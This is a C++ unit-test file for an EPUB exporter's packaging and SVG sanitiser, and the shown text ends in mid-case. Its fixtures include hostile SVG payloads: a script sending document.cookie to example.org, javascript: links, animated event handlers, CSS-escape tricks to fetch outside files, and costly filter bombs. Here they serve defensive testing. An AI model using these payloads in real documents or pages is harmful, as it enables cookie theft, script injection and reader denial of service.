// A chapter with a drop capital, a right-to-left paragraph, marked runs, an emoji and a page
// colour kept to chapters, packed as an EPUB and held against epubcheck; emoji over many chapters.
#include <gtest/gtest.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>
#include <map>
#include <pugixml.hpp>
#include <set>

#include "src/archive/zip_reader.hpp"
#include "src/domain/layout/pictures/raster/raster_codec.hpp"
#include "src/export/common/pictures/base64.hpp"
#include "src/export/epub/epub_package.hpp"
#include "src/export/shrink/epub_images.hpp"
#include "src/fonts/shaping/emoji.hpp"
#include "tests/export/sample_book_fixture.hpp"
#include "tests/support/tool_run.hpp"

namespace sorvel::exporting {
namespace {
namespace fs = std::filesystem;
using test_support::epubcheck;

model::TextRun run(std::string text) {
  model::TextRun r;
  r.text = std::move(text);
  return r;
}

model::Paragraph paragraph(std::vector<model::TextRun> runs) {
  model::Paragraph p;
  p.runs = std::move(runs);
  return p;
}

class EpubTextPackage : public ::testing::Test {
 protected:
  void SetUp() override {
    folder = fs::temp_directory_path() / ("sorvel-epub-text-" + std::to_string(::getpid()));
    fs::create_directories(folder);
    model::StyleProfile style;
    style.id = "s";
    style.typography.line_height_multiplier = 1.4f;
    style.typography.base_font_size_pt = 11;
    style.drop_cap = model::DropCapSettings{};
    style.drop_cap->enabled = true;
    style.drop_cap->lines = 3;
    style.page_decoration = model::PageDecoration{};
    style.page_decoration->background_color = "#f4ecd8";
    style.page_decoration->background_scope = "chapter";
    book.style_profiles = {style};
    book.active_style_profile_id = "s";
    book.metadata.title = "Harbour Lights";
    book.metadata.author_name = "A. Writer";
    book.metadata.language = "en";
    book.id = "text-package";

    model::Chapter chapter;
    chapter.id = "c1";
    chapter.title = "The Quay";
    chapter.chapter_number = 1;
    model::TextRun red = run("red lanterns");
    red.color = "#B22";
    model::TextRun big = run("great bell");
    big.size_pt = 14.5f;
    big.font_family = "sans-serif";
    model::TextRun caps = run("harbour master");
    caps.small_caps = true;
    caps.underline = true;
    model::Paragraph hebrew =
        paragraph({run("\u05E9\u05DC\u05D5\u05DD \u05E2\u05DC \u05D4\u05E0\u05DE\u05DC")});
    hebrew.text_direction = "rtl";
    chapter.nodes = {
        paragraph({run("\u201CNight fell over the quay, and "), red, run(" swung in the wind.")}),
        paragraph({run("The "), big, run(" rang once; the "), caps, run(" waved.")}),
        hebrew,
    };
    book.sections = {chapter};
  }
  void TearDown() override { fs::remove_all(folder); }

  // The package written to a file: its path, or nothing with the failure recorded.
  std::optional<fs::path> write(const std::string& name) {
    EpubPackageRequest request;
    request.book = &book;
    request.project = folder;
    request.output = folder / name;
    auto written = write_epub_package(request);
    EXPECT_TRUE(written) << written.error();
    if (!written) return std::nullopt;
    return request.output;
  }

  // epubcheck's verdict on a written package: no error and no warning.
  void expect_clean(const fs::path& file) {
    const test_support::ToolRun check = epubcheck(file);
    EXPECT_EQ(check.status, 0) << check.out;
    EXPECT_EQ(check.out.find("WARNING"), std::string::npos) << check.out;
  }

  fs::path folder;
  model::Book book;
};

TEST_F(EpubTextPackage, MarkedTextPassesEpubcheckAndCarriesItsClasses) {
  ASSERT_TRUE(fonts::pinned_emoji_font().face);
  auto& chapter = std::get<model::Chapter>(book.sections[0]);
  chapter.title = "The Quay \u2693";
  chapter.nodes.push_back(paragraph({run("She smiled \U0001F600 and went home.")}));
  const auto file = write("marked.epub");
  ASSERT_TRUE(file);
  expect_clean(*file);

  auto zip = archive::ZipArchive::open_file(*file);
  ASSERT_TRUE(zip) << zip.error();
  auto text = zip->read("OEBPS/chapter_0.xhtml");
  ASSERT_TRUE(text);
  for (const char* markup : {
           "<body class=\"page-bg\">",
           "<p class=\"first-para drop-cap\"><span class=\"drop-cap-letter\">\u201CN</span>ight fell",
           "<span style=\"color:#bb2222\">red lanterns</span>",
           "<span style=\"font-size:14.5pt\"><span style=\"font-family:sans-serif\">great bell</span></span>",
           "<span class=\"small-caps\"><span class=\"underline\">harbour master</span></span>",
           "<p style=\"text-align:start;\" dir=\"rtl\">",
       })
    EXPECT_NE(text->find(markup), std::string::npos) << markup << "\n---\n" << *text;
  auto css = zip->read("OEBPS/styles.css");
  ASSERT_TRUE(css);
  EXPECT_NE(css->find("body.page-bg {\n  background-color: #f4ecd8;\n}\n"), std::string::npos);
  EXPECT_NE(css->find(".drop-cap .drop-cap-letter {"), std::string::npos);

  // The emoji font's licence comes with its pictures, ahead of the package document.
  const auto& entries = zip->entries();
  ASSERT_GT(entries.size(), 3u);
  EXPECT_EQ(entries[2].name, "OEBPS/emoji-license.txt");
  EXPECT_EQ(entries[3].name, "OEBPS/content.opf");
  auto license = zip->read("OEBPS/emoji-license.txt");
  ASSERT_TRUE(license);
  EXPECT_EQ(license->size(), 4393u);
  EXPECT_TRUE(license->starts_with(
      "This Font Software is licensed under the SIL Open Font License, Version 1.1.\r\n"));
  EXPECT_NE(license->find("SIL OPEN FONT LICENSE Version 1.1 - 26 February 2007\r\n"), std::string::npos);
  EXPECT_EQ(license->find("\n\n"), std::string::npos) << "every line ends in CRLF";
  auto opf = zip->read("OEBPS/content.opf");
  ASSERT_TRUE(opf);
  EXPECT_NE(opf->find("<item id=\"emoji-license\" href=\"emoji-license.txt\" media-type=\"text/plain\"/>\n"
                      "</manifest>"),
            std::string::npos);
  EXPECT_NE(text->find("<img class=\"sorvel-emoji\" src=\"images/emoji/"), std::string::npos);
  auto navigation = zip->read("OEBPS/toc.xhtml");
  ASSERT_TRUE(navigation);
  EXPECT_NE(navigation->find("class=\"sorvel-emoji\""), std::string::npos)
      << "the title's anchor as a picture";
}

// Many chapters sharing their emoji: every picture a page shows is packed once, and only those.
TEST_F(EpubTextPackage, EmojiOfManyChaptersArePackedOnceEach) {
  ASSERT_TRUE(fonts::pinned_emoji_font().face);
  const char* faces[] = {"\U0001F600", "\U0001F680", "\u2693", "\U0001F33B"};
  std::vector<model::Section> sections;
  for (int n = 0; n < 20; ++n) {
    model::Chapter chapter = std::get<model::Chapter>(book.sections[0]);
    chapter.id = "c" + std::to_string(n);
    chapter.title = "Chapter " + std::to_string(n);
    chapter.nodes.push_back(
        paragraph({run(std::string("Waves ") + faces[n % 4] + " and " + faces[(n + 1) % 4])}));
    sections.emplace_back(std::move(chapter));
  }
  book.sections = std::move(sections);
  const auto file = write("many.epub");
  ASSERT_TRUE(file);
  expect_clean(*file);

  auto zip = archive::ZipArchive::open_file(*file);
  ASSERT_TRUE(zip) << zip.error();
  std::set<std::string> shown, packed;
  for (int n = 0; n < 20; ++n) {
    auto text = zip->read("OEBPS/chapter_" + std::to_string(n) + ".xhtml");
    ASSERT_TRUE(text);
    for (auto at = text->find("src=\"images/emoji/"); at != std::string::npos;
         at = text->find("src=\"images/emoji/", at + 1))
      shown.insert(text->substr(at + 5, text->find('"', at + 5) - at - 5));
  }
  for (const auto& entry : zip->entries())
    if (entry.name.starts_with("OEBPS/images/emoji/")) packed.insert(entry.name.substr(6));
  EXPECT_EQ(shown.size(), 4u);
  EXPECT_EQ(packed, shown);
}

// Endnotes called from the text; a chapter-end note is printed after the chapter, a book-end note
// on the endnotes page, each with its way back, and every link resolves.
TEST_F(EpubTextPackage, EndnoteReferencesResolveInTheirChapterAndOnTheNotesPage) {
  auto& chapter = std::get<model::Chapter>(book.sections[0]);
  model::TextRun near = run("1");
  near.endnote_ref = "e1";
  model::TextRun far = run("2");
  far.endnote_ref = "e2";
  chapter.nodes.push_back(
      paragraph({run("The tide turned"), near, run(" and the bell rang"), far, run(".")}));
  model::EndnoteNode here;
  here.id = "e1";
  here.marker = "1";
  here.content = "At the end of the chapter.";
  model::EndnoteNode later = here;
  later.id = "e2";
  later.marker = "2";
  later.content = "At the end of the book.";
  later.placement = "book_end";
  chapter.nodes.push_back(here);
  chapter.nodes.push_back(later);

  const auto file = write("notes.epub");
  ASSERT_TRUE(file);
  expect_clean(*file);

  auto zip = archive::ZipArchive::open_file(*file);
  ASSERT_TRUE(zip) << zip.error();
  auto text = zip->read("OEBPS/chapter_0.xhtml");
  ASSERT_TRUE(text);
  // Called from the sentence, each note is called there once: its block adds no second call.
  for (const char* doubled : {"href=\"#en-e1\" role=\"doc-noteref\">1</a></sup>",
                              "href=\"endnotes.xhtml#en-e2\" role=\"doc-noteref\">2</a></sup>"})
    EXPECT_EQ(text->find(doubled), std::string::npos) << doubled << "\n---\n" << *text;
  for (const char* markup : {
           "<a class=\"noteref\" epub:type=\"noteref\" href=\"#en-e1\" role=\"doc-noteref\" "
           "id=\"enref-e1\"><sup>1</sup></a>",
           "<a class=\"noteref\" epub:type=\"noteref\" href=\"endnotes.xhtml#en-e2\" role=\"doc-noteref\" "
           "id=\"enref-e2\"><sup>2</sup></a>",
           "<li id=\"en-e1\"><p>At the end of the chapter. <a href=\"#enref-e1\" "
           "role=\"doc-backlink\">[back]</a>",
       })
    EXPECT_NE(text->find(markup), std::string::npos) << markup << "\n---\n" << *text;
  EXPECT_EQ(text->find("At the end of the book."), std::string::npos);
  auto notes = zip->read("OEBPS/endnotes.xhtml");
  ASSERT_TRUE(notes);
  EXPECT_NE(notes->find("<li id=\"en-e2\"><p>At the end of the book. <a href=\"chapter_0.xhtml#enref-e2\" "
                        "role=\"doc-backlink\">[back]</a>"),
            std::string::npos)
      << *notes;
}

// Two endnote blocks of one id, at a chapter's end and (across two chapters) at the book's end:
// every note is printed, the repeated one under an anchor of its own, each marker links to its
// own note and each note back to its own marker.
TEST_F(EpubTextPackage, ARepeatedEndnoteIdLosesNoNoteAndEachMarkerFindsItsOwn) {
  auto note = [](const char* id, const char* marker, const char* content, const char* placement) {
    model::EndnoteNode n;
    n.id = id;
    n.marker = marker;
    n.content = content;
    n.placement = placement;
    return n;
  };
  auto& first = std::get<model::Chapter>(book.sections[0]);
  first.nodes.push_back(note("n", "1", "First chapter note.", "chapter_end"));
  first.nodes.push_back(note("n", "2", "Second chapter note.", "chapter_end"));
  first.nodes.push_back(note("b", "3", "First book note.", "book_end"));
  // A chapter-end note under the id a book-end note of the same chapter has.
  first.nodes.push_back(note("b", "5", "Chapter note b.", "chapter_end"));
  model::Chapter second;
  second.id = "c2";
  second.title = "The Tide";
  second.chapter_number = 2;
  second.nodes = {paragraph({run("Out it went.")}), note("b", "4", "Second book note.", "book_end"),
                  note("m", "6", "Chapter note m.", "chapter_end"),
                  note("m", "7", "Book note m.", "book_end")};
  book.sections.push_back(second);

  const auto file = write("repeated-notes.epub");
  ASSERT_TRUE(file);
  expect_clean(*file);
  auto zip = archive::ZipArchive::open_file(*file);
  ASSERT_TRUE(zip) << zip.error();
  const auto one = zip->read("OEBPS/chapter_0.xhtml");
  const auto two = zip->read("OEBPS/chapter_1.xhtml");
  const auto notes = zip->read("OEBPS/endnotes.xhtml");
  ASSERT_TRUE(one && two && notes);
  const std::vector<std::pair<const std::string*, std::string>> expected = {
      {&*one, "<sup id=\"enref-n\"><a class=\"noteref\" epub:type=\"noteref\" href=\"#en-n\""},
      {&*one, "<sup id=\"enref-n-2\"><a class=\"noteref\" epub:type=\"noteref\" href=\"#en-n-2\""},
      {&*one, "<li id=\"en-n\"><p>First chapter note. <a href=\"#enref-n\""},
      {&*one, "<li id=\"en-n-2\"><p>Second chapter note. <a href=\"#enref-n-2\""},
      {&*one, "<sup id=\"enref-b\"><a class=\"noteref\" epub:type=\"noteref\" href=\"endnotes.xhtml#en-b\""},
      {&*two,
       "<sup id=\"enref-b-2\"><a class=\"noteref\" epub:type=\"noteref\" href=\"endnotes.xhtml#en-b-2\""},
      {&*notes, "<li id=\"en-b\"><p>First book note. <a href=\"chapter_0.xhtml#enref-b\""},
      {&*notes, "<li id=\"en-b-2\"><p>Second book note. <a href=\"chapter_1.xhtml#enref-b-2\""},
  };
  for (const auto& [text, markup] : expected) EXPECT_NE(text->find(markup), std::string::npos) << markup;
  // Every marker has an id, and every note's back link reaches the marker that links to it.
  const std::map<std::string, const std::string*> pages = {
      {"chapter_0.xhtml", &*one}, {"chapter_1.xhtml", &*two}, {"endnotes.xhtml", &*notes}};
  for (const auto& [page, text] : pages) {
    EXPECT_EQ(text->find("<sup><a class=\"noteref\""), std::string::npos) << page << "\n" << *text;
    for (auto at = text->find("<li id=\"en-"); at != std::string::npos;
         at = text->find("<li id=\"en-", at + 1)) {
      const std::string note = text->substr(at + 8, text->find('"', at + 8) - at - 8);
      const auto link = text->find("<a href=\"", at) + 9;
      const std::string target = text->substr(link, text->find('"', link) - link);
      const auto hash = target.find('#');
      const std::string marker_page = hash == 0 ? page : target.substr(0, hash);
      const std::string back = (page == marker_page ? "#" : page + "#") + note;
      ASSERT_TRUE(pages.count(marker_page)) << target;
      EXPECT_NE(pages.at(marker_page)
                    ->find("<sup id=\"" + target.substr(hash + 1) +
                           "\"><a class=\"noteref\" epub:type=\"noteref\" href=\"" + back + "\""),
                std::string::npos)
          << note << " goes back to " << target;
    }
  }
}

// A design that names the handwriting face embeds it as one of its own fonts, beside the copy
// every package carries for written notes; epubcheck takes both.
TEST_F(EpubTextPackage, ADesignNamingCaveatEmbedsItsFace) {
  book.style_profiles[0].typography.heading_font_family = "Caveat";
  const auto file = write("caveat.epub");
  ASSERT_TRUE(file);
  expect_clean(*file);
  auto zip = archive::ZipArchive::open_file(*file);
  ASSERT_TRUE(zip) << zip.error();
  auto css = zip->read("OEBPS/styles.css");
  ASSERT_TRUE(css);
  EXPECT_NE(css->find("@font-face { font-family: 'Caveat'; font-weight: normal; font-style: normal; "
                      "src: url('fonts/font0.ttf') format('truetype'); }\n"),
            std::string::npos)
      << css->substr(0, 600);
  EXPECT_TRUE(zip->read("OEBPS/fonts/font0.ttf"));
  EXPECT_TRUE(zip->read("OEBPS/fonts/Caveat-Regular.ttf"));
}

// An exception word across runs, with an index mark and a note reference without text inside
// it, keeps its span in a package epubcheck takes; the drop capital's letter counts for it too.
TEST_F(EpubTextPackage, ExceptionWordAcrossRunsKeepsItsSpan) {
  book.hyphenation_exceptions = {"harbour"};
  auto& chapter = std::get<model::Chapter>(book.sections[0]);
  model::TextRun mark = run("");
  mark.index_ref = "quay";
  model::TextRun note = run("");
  note.footnote_ref = "n1";
  model::FootnoteNode footnote;
  footnote.id = "n1";
  footnote.marker = "*";
  footnote.content = {run("The old name.")};
  chapter.nodes = {
      paragraph({run("Harb"), run(""), run("our lights burned all night, far out.")}),
      paragraph({run("The har"), mark, run("bour; the tide, the har"), note, run("bour wall.")}),
      footnote,
  };
  const auto file = write("kept.epub");
  ASSERT_TRUE(file);
  expect_clean(*file);
  auto zip = archive::ZipArchive::open_file(*file);
  ASSERT_TRUE(zip) << zip.error();
  auto text = zip->read("OEBPS/chapter_0.xhtml");
  ASSERT_TRUE(text);
  const std::string open =
      "<span class=\"keep-word\" style=\"hyphens:none;-webkit-hyphens:none;white-space:nowrap\">";
  for (const std::string& markup : {
           "<span class=\"drop-cap-letter\">H</span>" + open + "arbour</span> lights",
           "The " + open + "har<span id=\"idx-quay\"></span>bour</span>; the tide, the " + open +
               "har<a class=\"noteref\" epub:type=\"noteref\" href=\"#fn-n1\" "
               "role=\"doc-noteref\"><sup>n1</sup></a>"
               "bour</span> wall.",
       })
    EXPECT_NE(text->find(markup), std::string::npos) << markup << "\n---\n" << *text;
}

TEST_F(EpubTextPackage, NoEmojiNoLicence) {
  const auto file = write("plain.epub");
  ASSERT_TRUE(file);
  auto zip = archive::ZipArchive::open_file(*file);
  ASSERT_TRUE(zip) << zip.error();
  for (const auto& entry : zip->entries()) EXPECT_NE(entry.name, "OEBPS/emoji-license.txt");
  auto opf = zip->read("OEBPS/content.opf");
  ASSERT_TRUE(opf);
  EXPECT_EQ(opf->find("emoji-license"), std::string::npos);
}

// The pictures the package may carry are the ones the book names; of two assets with the
// cover's id the first is the cover, and a picture the book never names is not packed even when
// a page spells out its path.
TEST_F(EpubTextPackage, CoverAndPicturesComeFromTheAssetsTheBookNames) {
  fs::create_directories(folder / "assets");
  const auto png = [](std::uint8_t grey) {
    domain::RgbaPicture picture{40, 60, std::vector<std::uint8_t>(40 * 60 * 4, grey)};
    for (std::size_t i = 3; i < picture.pixels.size(); i += 4) picture.pixels[i] = 0xff;
    return *domain::encode_png(picture);
  };
  for (const char* name : {"first.png", "second.png", "stray.png"})
    std::ofstream(folder / "assets" / name, std::ios::binary) << png(name[0] == 'f' ? 0x20 : 0xc0);
  book.assets = {{"cov", "first.png", "image/png", "The harbour at dusk", std::nullopt, std::nullopt},
                 {"cov", "second.png", "image/png", "Another harbour", std::nullopt, std::nullopt},
                 {"stray", "stray.png", "image/png", "Unused", std::nullopt, std::nullopt}};
  book.metadata.cover_image_asset_id = "cov";
  auto& chapter = std::get<model::Chapter>(book.sections[0]);
  chapter.nodes.push_back(paragraph({run("It reads \"images/stray.png\" in the text.")}));

  const auto file = write("covered.epub");
  ASSERT_TRUE(file);
  const test_support::ToolRun check = epubcheck(*file);
  EXPECT_EQ(check.status, 0) << check.out;
  auto zip = archive::ZipArchive::open_file(*file);
  ASSERT_TRUE(zip) << zip.error();
  std::vector<std::string> images;
  for (const auto& entry : zip->entries())
    if (entry.name.starts_with("OEBPS/images/")) images.push_back(entry.name.substr(13));
  EXPECT_EQ(images, std::vector<std::string>{"first.png"});
  auto cover = zip->read("OEBPS/cover.xhtml");
  ASSERT_TRUE(cover);
  EXPECT_NE(cover->find("src=\"images/first.png\""), std::string::npos) << *cover;
  // The author's description of the cover is what a reading system says of it.
  EXPECT_NE(cover->find("alt=\"The harbour at dusk\""), std::string::npos) << *cover;
  EXPECT_NE(cover->find("<title>" + book.metadata.title + "</title>"), std::string::npos) << *cover;

  // An EPUB cover setting naming an id no asset has: no cover, not the metadata's.
  book.export_settings.epub.cover_image_asset_id = "gone";
  const auto bare = write("bare.epub");
  ASSERT_TRUE(bare);
  auto bare_zip = archive::ZipArchive::open_file(*bare);
  ASSERT_TRUE(bare_zip) << bare_zip.error();
  for (const auto& entry : bare_zip->entries()) {
    EXPECT_NE(entry.name, "OEBPS/cover.xhtml");
    EXPECT_FALSE(entry.name.starts_with("OEBPS/images/")) << entry.name;
  }
}

// An author's drawing as the cover: packed without its script or event attributes, and epubcheck
// takes the package; a drawing that reaches outside itself stops the export with a clear text.
TEST_F(EpubTextPackage, ADrawnCoverRunsNoScriptInTheReadingSystem) {
  fs::create_directories(folder / "assets");
  std::ofstream(folder / "assets" / "cover.svg", std::ios::binary)
      << "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"60\" height=\"90\" onload=\"steal()\">"
         "<script>fetch('https://example.org/?'+document.cookie)</script>"
         "<rect width=\"60\" height=\"90\" fill=\"#246\"/></svg>";
  book.assets = {{"cov", "cover.svg", "image/svg+xml", "A drawn harbour", std::nullopt, std::nullopt}};
  book.metadata.cover_image_asset_id = "cov";
  const auto file = write("drawn.epub");
  ASSERT_TRUE(file);
  expect_clean(*file);
  auto zip = archive::ZipArchive::open_file(*file);
  ASSERT_TRUE(zip) << zip.error();
  const auto packed = zip->read("OEBPS/images/cover.svg");
  ASSERT_TRUE(packed);
  EXPECT_EQ(packed->find("script"), std::string::npos) << *packed;
  EXPECT_EQ(packed->find("onload"), std::string::npos) << *packed;
  EXPECT_NE(packed->find("<rect"), std::string::npos) << *packed;

  std::ofstream(folder / "assets" / "cover.svg", std::ios::binary | std::ios::trunc)
      << "<svg xmlns=\"http://www.w3.org/2000/svg\" xmlns:xlink=\"http://www.w3.org/1999/xlink\">"
         "<image xlink:href=\"https://example.org/track.png\" width=\"60\" height=\"90\"/></svg>";
  EpubPackageRequest request;
  request.book = &book;
  request.project = folder;
  request.output = folder / "linked.epub";
  EXPECT_EQ(write_epub_package(request).error(),
            "The drawing cover.svg cannot go into the EPUB: it cannot be read, or it refers to files or "
            "addresses outside itself. Replace it with a drawing that holds everything it shows.");
  EXPECT_FALSE(fs::exists(request.output));
}

// A cover a style sheet makes costly (a 64-octave noise on every rect) once went in unpriced, for
// the reading system to draw for minutes; it stops the export with words, as one in the text does.
TEST_F(EpubTextPackage, ACostlyDrawnCoverIsNotPackedForTheReadingSystemToDrawForMinutes) {
  fs::create_directories(folder / "assets");
  std::string rects;
  for (int i = 0; i < 500; ++i) rects += "<rect width=\"300\" height=\"300\"/>";
  const std::string costly =
      "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"300\" height=\"300\"><style>rect { filter: "
      "url(#t) }</style><filter id=\"t\"><feTurbulence baseFrequency=\"0.05\" "
      "numOctaves=\"64\"/></filter>" +
      rects + "</svg>";
  // Nor inside a harmless drawing: the reading system draws the drawing it carries too.
  const std::string nested =
      "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"300\" height=\"300\"><image "
      "width=\"300\" height=\"300\" href=\"data:image/svg+xml;base64," +
      base64_encode(costly) + "\"/></svg>";
  for (const std::string& drawing : {costly, nested}) {
    std::ofstream(folder / "assets" / "cover.svg", std::ios::binary | std::ios::trunc) << drawing;
    book.assets = {{"cov", "cover.svg", "image/svg+xml", "A drawn harbour", std::nullopt, std::nullopt}};
    book.metadata.cover_image_asset_id = "cov";
    EpubPackageRequest request;
    request.book = &book;
    request.project = folder;
    request.output = folder / "costly.epub";
    EXPECT_EQ(write_epub_package(request).error(),
              "The drawing cover.svg cannot go into the EPUB: it is too costly to draw (its filters, masks, "
              "patterns or markers would keep a reading system busy for minutes). Simplify the drawing or "
              "save it as a PNG or JPEG picture and put it in again.");
    EXPECT_FALSE(fs::exists(request.output));
  }
}

// A costly drawing our renderer cannot load (nested past what it reads) once went in unpriced;
// it stops the export with words that say why.
TEST_F(EpubTextPackage, ADrawingWeCannotJudgeIsNotPackedUnpriced) {
  fs::create_directories(folder / "assets");
  std::string body =
      "<style>rect { filter: url(#t) }</style><filter id=\"t\"><feTurbulence "
      "baseFrequency=\"0.05\" numOctaves=\"64\"/></filter>";
  for (int i = 0; i < 500; ++i) body += "<rect width=\"300\" height=\"300\"/>";
  for (int i = 0; i < 300; ++i) body = "<g>" + body + "</g>";
  std::ofstream(folder / "assets" / "cover.svg", std::ios::binary | std::ios::trunc)
      << "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"300\" height=\"300\">" + body + "</svg>";
  book.assets = {{"cov", "cover.svg", "image/svg+xml", "A drawn harbour", std::nullopt, std::nullopt}};
  book.metadata.cover_image_asset_id = "cov";
  EpubPackageRequest request;
  request.book = &book;
  request.project = folder;
  request.output = folder / "deep.epub";
  EXPECT_EQ(write_epub_package(request).error(),
            "The drawing cover.svg cannot go into the EPUB: it cannot be drawn here to judge what it costs a "
            "reading system (our renderer cannot read it, as when its groups are nested too deeply). Flatten "
            "its groups, or save it as a PNG or JPEG picture and put it in again.");
  EXPECT_FALSE(fs::exists(request.output));
}

// A drawing refused for a pattern chain past the limit was told it was too costly to draw: the
// words say the chain, which is what the author mends. A chain nothing paints is not the cost, so a
// costly drawing beside one is not told to shorten it.
TEST_F(EpubTextPackage, APatternChainTooLongIsToldAsItsDepthNotItsCost) {
  fs::create_directories(folder / "assets");
  std::string chain = "<defs>";
  for (int i = 0; i < 69; ++i)
    chain += "<pattern id=\"p" + std::to_string(i) + "\" href=\"#p" + std::to_string(i + 1) + "\"/>";
  chain +=
      "<pattern id=\"p69\" width=\"10\" height=\"10\" patternUnits=\"userSpaceOnUse\"><circle r=\"4\"/>"
      "</pattern><filter id=\"t\"><feTurbulence baseFrequency=\"0.05\" numOctaves=\"64\"/></filter></defs>";
  std::string filtered;
  for (int i = 0; i < 500; ++i) filtered += "<rect width=\"300\" height=\"300\" filter=\"url(#t)\"/>";
  const std::string deep =
      "one of its patterns takes its tile through a chain of more than 64 patterns, each naming the next, "
      "deeper than a reading system is sure to follow. Give that pattern its content or shorten the "
      "chain, or save the drawing as a PNG or JPEG picture and put it in again.";
  const std::string costly =
      "it is too costly to draw (its filters, masks, patterns or markers would keep a reading system busy "
      "for minutes). Simplify the drawing or save it as a PNG or JPEG picture and put it in again.";
  const struct {
    std::string body, words;
  } cases[] = {
      {"<rect width=\"300\" height=\"300\" fill=\"url(#p0)\"/>", deep},
      {"<g stroke=\"url(#p0)\">" + filtered + "</g>", deep},
      {filtered, costly},
  };
  for (const auto& c : cases) {
    std::ofstream(folder / "assets" / "cover.svg", std::ios::binary | std::ios::trunc)
        << "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"300\" height=\"300\">" + chain + c.body +
               "</svg>";
    book.assets = {{"cov", "cover.svg", "image/svg+xml", "A drawn harbour", std::nullopt, std::nullopt}};
    book.metadata.cover_image_asset_id = "cov";
    EpubPackageRequest request;
    request.book = &book;
    request.project = folder;
    request.output = folder / "chain.epub";
    EXPECT_EQ(write_epub_package(request).error(),
              "The drawing cover.svg cannot go into the EPUB: " + c.words)
        << c.body.substr(0, 40);
    EXPECT_FALSE(fs::exists(request.output));
  }
}

// `inner` inside a drawing as its embedded picture, `levels` drawings deep.
std::string nested_drawing(int levels, const std::string& inner) {
  std::string body = inner;
  for (int level = 0; level < levels; ++level)
    body = "<image width=\"60\" height=\"90\" href=\"data:image/svg+xml;base64," +
           base64_encode("<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"60\" height=\"90\">" + body +
                         "</svg>") +
           "\"/>";
  return body;
}

// Hostile drawings, each packed without what could run or reach outside whatever spelling its
// type has, typed by what its bytes are, and with what it draws; epubcheck takes every package.
// A style that would fetch something, however it is spelt, refuses the drawing as a plain link does.
TEST_F(EpubTextPackage, AHostileDrawingIsPackedWithNothingThatRunsOrReachesOut) {
  struct Case {
    const char* label;
    const char* type;
    std::string inner;
    std::vector<std::string> gone;
    std::vector<std::string> kept;
    bool refused = false;
    std::string whole = {};    // the file itself, for one that is not a drawing around `inner`
    std::string refusal = {};  // words other than those of an unreadable or reaching drawing
  };
  const std::string rect = "<rect id=\"r\" width=\"60\" height=\"90\" fill=\"#246\"/>";
  const std::string head =
      "<svg xmlns=\"http://www.w3.org/2000/svg\" xmlns:xlink=\"http://www.w3.org/1999/xlink\" width=\"60\" "
      "height=\"90\">";
  std::string kernel;
  for (int i = 0; i < 100 * 100; ++i) kernel += "1 ";
  const std::string xhtml = "xmlns=\"http://www.w3.org/1999/xhtml\"";
  const std::vector<Case> cases = {
      {"an animated link",
       "image/svg+xml",
       "<a xlink:href=\"#r\"><animate attributeName=\"xlink:href\" values=\"javascript:alert(1)\" "
       "dur=\"1s\"/>"
       "<set attributeName=\"xlink:href\" to=\"javascript:alert(2)\"/>" +
           rect + "</a>",
       {"<animate", "<set", "<a"},
       {"<g>"}},
      {"an event set by animation",
       "image/svg+xml",
       rect + "<set attributeName=\"onclick\" to=\"alert(1)\"/>",
       {"alert", "<set"},
       {}},
      {"a style set by animation",
       "image/svg+xml",
       rect + "<set attributeName=\"style\" to=\"fill:u\\72l(https://example.org/p.svg#p)\"/>",
       {"<set"},
       {}},
      {"a script link",
       "image/svg+xml",
       "<a xlink:href=\" javascript:alert(1)\">" + rect + "</a>",
       {"<a"},
       {"<g>"}},
      {"an outside link",
       "image/svg+xml",
       "<a xlink:href=\"https://example.org/\">" + rect + "</a>",
       {"<a"},
       {"<g>"}},
      {"a tiny handler",
       "image/svg+xml",
       "<handler xmlns:ev=\"http://www.w3.org/2001/xml-events\" type=\"application/ecmascript\" "
       "ev:event=\"load\">alert(1)</handler>" +
           rect,
       {"handler", "alert"},
       {}},
      {"a foreign page",
       "image/svg+xml",
       "<foreignObject width=\"60\" height=\"90\"><div " + xhtml + "><script>alert(1)</script>" +
           "<img src=\"https://example.org/t.png\"/></div></foreignObject>" + rect,
       {"foreignObject", "alert"},
       {}},
      {"an XHTML picture",
       "image/svg+xml",
       "<img " + xhtml + " src=\"https://example.org/t.png\"/>" + rect,
       {"<img"},
       {}},
      {"an XHTML picture in the metadata",
       "image/svg+xml",
       "<metadata><h:img xmlns:h=\"http://www.w3.org/1999/xhtml\" "
       "src=\"https://example.org/t.png\"/></metadata>" +
           rect,
       {"img"},
       {"<metadata"}},
      {"a page refresh",
       "image/svg+xml",
       "<meta " + xhtml + " http-equiv=\"refresh\" content=\"0;url=https://example.org/\"/>" + rect,
       {"refresh", "<meta"},
       {}},
      {"a source on a shape",
       "image/svg+xml",
       "<circle r=\"5\" src=\"https://example.org/t.png\"/>" + rect,
       {"src="},
       {"<circle"}},
      {"an escaped address in a style sheet",
       "image/svg+xml",
       "<style>rect { fill: u\\72l(https://example.org/p.svg#p) }</style>" + rect,
       {},
       {},
       true},
      {"an escaped import",
       "image/svg+xml",
       "<style>@\\69mport \"https://example.org/a.css\";</style>" + rect,
       {},
       {},
       true},
      {"an escaped address in a style attribute",
       "image/svg+xml",
       "<rect width=\"60\" height=\"90\" style=\"fill:\\75rl(https://example.org/p.svg#p)\"/>",
       {},
       {},
       true},
      {"a comment inside an escaped address",
       "image/svg+xml",
       "<rect width=\"60\" height=\"90\" fill=\"u\\72l(/* paint */https://example.org/p.svg#p)\"/>",
       {},
       {},
       true},
      {"a set of images",
       "image/svg+xml",
       "<style>rect { background-image: image-set(\"https://example.org/t.png\" 1x) }</style>" + rect,
       {},
       {},
       true},
      {"a type with parameters",
       "image/svg+xml; charset=utf-8",
       "<script>alert(1)</script>" + rect,
       {"alert"},
       {}},
      // CSS reads a style's character data as one text, whatever splits it in the file.
      {"an import split by a comment",
       "image/svg+xml",
       "<style>@imp<!-- x -->ort \"https://example.org/a.css\";</style>" + rect,
       {},
       {},
       true},
      {"an address split by a comment",
       "image/svg+xml",
       "<style>rect { fill: ur<!-- -->l(https://example.org/p.svg#p) }</style>" + rect,
       {},
       {},
       true},
      {"an import split by an element",
       "image/svg+xml",
       "<style>@imp<tspan/>ort \"https://example.org/a.css\";</style>" + rect,
       {},
       {},
       true},
      {"a type in capitals", "IMAGE/SVG+XML", "<script>alert(1)</script>" + rect, {"alert"}, {}},
      {"a badly formed drawing declared as a JPEG",
